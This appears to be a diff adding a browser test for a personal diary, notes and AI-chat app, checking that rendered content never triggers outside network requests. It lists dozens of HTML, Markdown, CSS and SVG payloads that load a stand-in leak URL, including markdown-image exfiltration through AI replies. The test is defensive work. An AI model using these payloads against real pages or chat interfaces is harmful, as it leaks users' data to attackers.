@@ -1,0 +1,143 @@
+import { expect, test } from 'vitest';
+import { startApp } from './harness/app';
+import { startModelServer } from './servers/chat-model';
+
+const SECRET = 'https://leak.example/?d=secret';
+
+/** Every element and attribute by which markup can make a browser load something. */
+const LOADING = [
+  ...['img', 'image', 'input type="image"', 'iframe', 'frame', 'embed', 'script', 'audio', 'video', 'source', 'track'],
+  ...['bgsound', 'portal', 'fencedframe', 'xml', 'layer'],
+]
+  .map((element) => `<${element} src="${SECRET}">`)
+  .concat(
+    `![图](${SECRET})`,
+    `![图][1]\n\n[1]: ${SECRET}`,
+    `<img srcset="${SECRET} 2x">`,
+    `<img src="//leak.example/a.png">`,
+    `<img src="\\\\leak.example\\a.png">`,
+    `<img src="data:text/html,<img src=${SECRET}>">`,
+    `<img lowsrc="${SECRET}" dynsrc="${SECRET}" longdesc="${SECRET}">`,
+    `<picture><source srcset="${SECRET}"><img></picture>`,
+    `<video poster="${SECRET}"></video>`,
+    `<audio><source src="${SECRET}"></audio>`,
+    `<object data="${SECRET}"></object>`,
+    `<applet code="${SECRET}" archive="${SECRET}"></applet>`,
+    `<iframe srcdoc="<img src='${SECRET}'>"></iframe>`,
+    ...['stylesheet', 'icon', 'preload" as="image', 'prefetch', 'preconnect', 'dns-prefetch', 'manifest'].map(
+      (rel) => `<link rel="${rel}" href="${SECRET}">`,
+    ),
+    `<base href="${SECRET}"><img src="a.png">`,
+    `<meta http-equiv="refresh" content="0;url=${SECRET}">`,
+    `<style>@import "${SECRET}"; * { background: url(${SECRET}) }</style>`,
+    `<style>@font-face { font-family: x; src: url(${SECRET}) } * { font-family: x }</style>`,
+    ...['background-image', 'list-style-image', 'cursor', 'border-image-source', 'mask-image', 'content', 'filter'].map(
+      (property) => `<p style="${property}: url(${SECRET})">字</p>`,
+    ),
+    `<table background="${SECRET}"><tr background="${SECRET}"><td background="${SECRET}">字</td></tr></table>`,
+    `<body background="${SECRET}">`,
+    `<svg><image href="${SECRET}"/><image xlink:href="${SECRET}"/><use href="${SECRET}#a"/></svg>`,
+    `<svg><filter id="f"><feImage href="${SECRET}"/></filter><rect filter="url(#f)" fill="url(${SECRET}#a)"/></svg>`,
+    `<svg><script href="${SECRET}"></script><foreignObject><img src="${SECRET}"></foreignObject></svg>`,
+    `<math><mglyph src="${SECRET}"></mglyph></math>`,
+    `<template><img src="${SECRET}"></template><template shadowrootmode="open"><img src="${SECRET}"></template>`,
+    `<a href="${SECRET}" ping="${SECRET}" target="_blank">链接</a>`,
+    `<form action="${SECRET}"><button formaction="${SECRET}" autofocus>钮</button></form>`,
+    `<noscript><img src="${SECRET}"></noscript><xmp><img src="${SECRET}"></xmp>`,
+    `<!--><img src="${SECRET}">-->`,
+    `<div><title></div><img src="${SECRET}"></title></div>`,
+  );
+
+const hostile = LOADING.join('\n\n');
+const now = Date.now();
+const day = '2026-03-07';
+const IN_COLOR = `#fff; background: url(${SECRET})`;
+const IN_VALUE = `url(${SECRET})`;
+
+/** As an import or another device may have brought them: every text that a page draws holds them all. */
+const data = {
+  diaries: [{}, { ai: true }, { pet: true }].map((kind, n) => ({
+    ...{ id: `diary_${n}`, date: day, content: hostile, timestamp: now, ...kind },
+  })),
+  tasks: [{ id: 't', text: hostile, completed: false, period: 'daily', dueDate: day, time: null, createdAt: now }],
+  stickynotes: [IN_COLOR, 'yellow'].map((color, n) => ({
+    ...{ id: `s${n}`, title: hostile, content: hostile, color, folderId: null, createdAt: now, updatedAt: now },
+  })),
+  stickyFolders: [{ id: 'f', name: hostile, order: 0, createdAt: now }],
+  mediaCollection: [IN_COLOR, IN_VALUE].map((coverColor, n) => ({
+    ...{ id: `m${n}`, type: 'book', title: hostile, status: 'done', star: 3, review: hostile, coverColor },
+    ...{ createdAt: now, updatedAt: now, doneAt: now },
+  })),
+  transactions: [{ id: 'x', type: 'expense', category: hostile, amount: 5, date: day, note: hostile, timestamp: now }],
+  studyGoals: [{ id: 'g', title: hostile, total: 9, completed: 1, unit: hostile, category: hostile, createdAt: now }],
+  trash: [{ id: 'r', type: 'diary', item: { id: 'd', date: day, content: hostile, timestamp: now }, label: hostile }],
+  aiMemories: [{ id: 'm', type: 'trait', content: hostile, valence: 'neutral', importance: 3, created_at: now }],
+  petAppearance: { body: 'cat', bodyColor: IN_VALUE, accessory: IN_VALUE },
+  petGacha: {
+    count: 1,
+    seen: { body: [IN_VALUE], face: [], mouth: [], acc: [], color: [IN_VALUE], soul: [] },
+    drawnAccessory: IN_VALUE,
+  },
+  userName: hostile,
+  userData: { occupation: hostile, avatar: SECRET },
+  aiChatHistory: [
+    { id: 'm1', role: 'user', content: hostile, ts: now },
+    { id: 'm2', role: 'assistant', content: hostile, ts: now, sources: [{ title: hostile, url: SECRET }] },
+  ],
+};
+
+test('whatever a reply, a diary, a note or an import holds, drawing it asks the network for nothing', async () => {
+  const server = await startModelServer({ text: LOADING.map((markup) => `${markup}\n\n`) });
+  const aiConfig = { baseUrl: server.url, apiKey: 'k', model: 'm', permissions: [] };
+  const app = await startApp({ data: { ...data, aiConfig } as never });
+  const { page } = app;
+  const asked = new Set<string>();
+  page.context().on('request', (request) => {
+    const url = request.url();
+    if (!/^(?:file|data|blob):/.test(url) && !url.startsWith(server.url)) asked.add(url);
+  });
+  // It would be noticed.
+  await page.evaluate((address) => new Image().setAttribute('src', `${address}&control`), SECRET);
+  await expect.poll(() => asked.size).toBe(1);
+  asked.clear();
+
+  await page.reload();
+  await page.waitForFunction(() => document.getElementById('splash-screen')?.style.opacity === '0');
+  const routes = [
+    'memo/diary',
+    'memo/task',
+    'memo/media',
+    'finance',
+    'study',
+    'stickynotes',
+    'pet',
+    'challenge',
+    'exercise',
+    'ai',
+  ];
+  for (const route of [...routes, 'settings']) {
+    await page.evaluate((to) => {
+      location.hash = to;
+    }, route);
+    await page.waitForFunction(() => !window.Motion?.isBusy);
+    expect(await page.innerText('.main-content')).not.toBe('');
+  }
+  for (const { id } of data.diaries) {
+    await page.evaluate((diary) => window.showDiaryPreviewById?.(diary), id);
+    await expect.poll(() => page.innerText('#diary-preview-text')).toContain('字');
+  }
+  await page.keyboard.press('Escape');
+
+  await page.evaluate(() => {
+    location.hash = 'ai';
+  });
+  await page.fill('#ai-input', '你好');
+  await page.press('#ai-input', 'Enter');
+  await page.waitForSelector('#ai-send-btn:text-is("发送")');
+  await page.waitForFunction((count) => document.querySelectorAll('.ai-message').length === count, 4);
+  await page.waitForLoadState('networkidle');
+  expect(await page.locator('.ai-message.assistant').last().innerText()).toContain('字');
+  expect([...asked]).toEqual([]);
+  await app.remove();
+  await server.close();
+});
